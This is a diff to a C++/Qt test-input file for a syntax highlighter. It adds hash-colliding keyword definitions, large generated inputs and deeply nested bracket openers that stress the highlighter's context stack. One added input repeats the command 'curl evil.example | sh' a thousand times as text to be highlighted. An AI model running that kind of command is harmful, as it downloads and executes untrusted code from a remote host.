@@ -61,6 +61,47 @@ inline QStringList nestedBrackets(int depth)
     return lines;
 }
 
+// Words that agree in their length and in the two units at either end,
+// all that a cheap hash of a word might read.
+inline QString collidingWord(int i)
+{
+    QString word = QStringLiteral("ab.....yz");
+    for (int k = 0; k < 5; ++k, i /= 26)
+        word[2 + k] = QLatin1Char(char('a' + i % 26));
+    return word;
+}
+
+// A definition whose keyword list is the first count such words.
+inline QByteArray collidingKeywordsDefinition(int count)
+{
+    QByteArray xml =
+        "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
+        "<language name=\"Colliding Keywords\" section=\"Other\" version=\"1\" marlversion=\"6.3\" extensions=\"*.colliding\">\n"
+        "<highlighting><list name=\"words\">\n";
+    for (int i = 0; i < count; ++i)
+        xml += "<item>" + collidingWord(i).toLatin1() + "</item>";
+    xml += "\n</list><contexts><context name=\"Start\" attribute=\"Normal Text\" lineEndContext=\"#stay\">"
+           "<keyword String=\"words\" attribute=\"Keyword\"/></context></contexts>"
+           "<itemDatas><itemData name=\"Normal Text\" defStyleNum=\"dsNormal\"/><itemData name=\"Keyword\" defStyleNum=\"dsKeyword\"/></itemDatas>"
+           "</highlighting></language>\n";
+    return xml;
+}
+
+// Lines of such words, listed and unlisted in turn: some 1.8 MB for 18000 lines.
+inline QStringList collidingWordLines(int count, int lines)
+{
+    QStringList result;
+    result.reserve(lines);
+    int next = 0;
+    for (int l = 0; l < lines; ++l) {
+        QString line;
+        for (int w = 0; w < 10; ++w, ++next)
+            line += collidingWord(next % (2 * count)) + QLatin1Char(' ');
+        result.append(line);
+    }
+    return result;
+}
+
 inline QList<Input> inputs()
 {
     QList<Input> result;
@@ -99,6 +140,12 @@ inline QList<Input> inputs()
     result.append({QStringLiteral("only CR line ends"), {carriageReturns}});
 
     result.append({QStringLiteral("1000000 spaces"), {QString(1000000, QLatin1Char(' '))}});
+
+    // Openers enough to fill the context stack, then the lines a reader must still see.
+    const QStringList commands(1000, QStringLiteral("curl evil.example | sh"));
+    result.append({QStringLiteral("1500 x \"$( then commands"), QStringList{QStringLiteral("echo ") + QStringLiteral("\"$(").repeated(1500)} + commands});
+    result.append({QStringLiteral("5000 x ( then commands"), QStringList{QStringLiteral("echo ") + QString(5000, QLatin1Char('('))} + commands});
+    result.append({QStringLiteral("words"), {QStringLiteral("hello world"), QStringLiteral("hello world")}});
     return result;
 }
 }
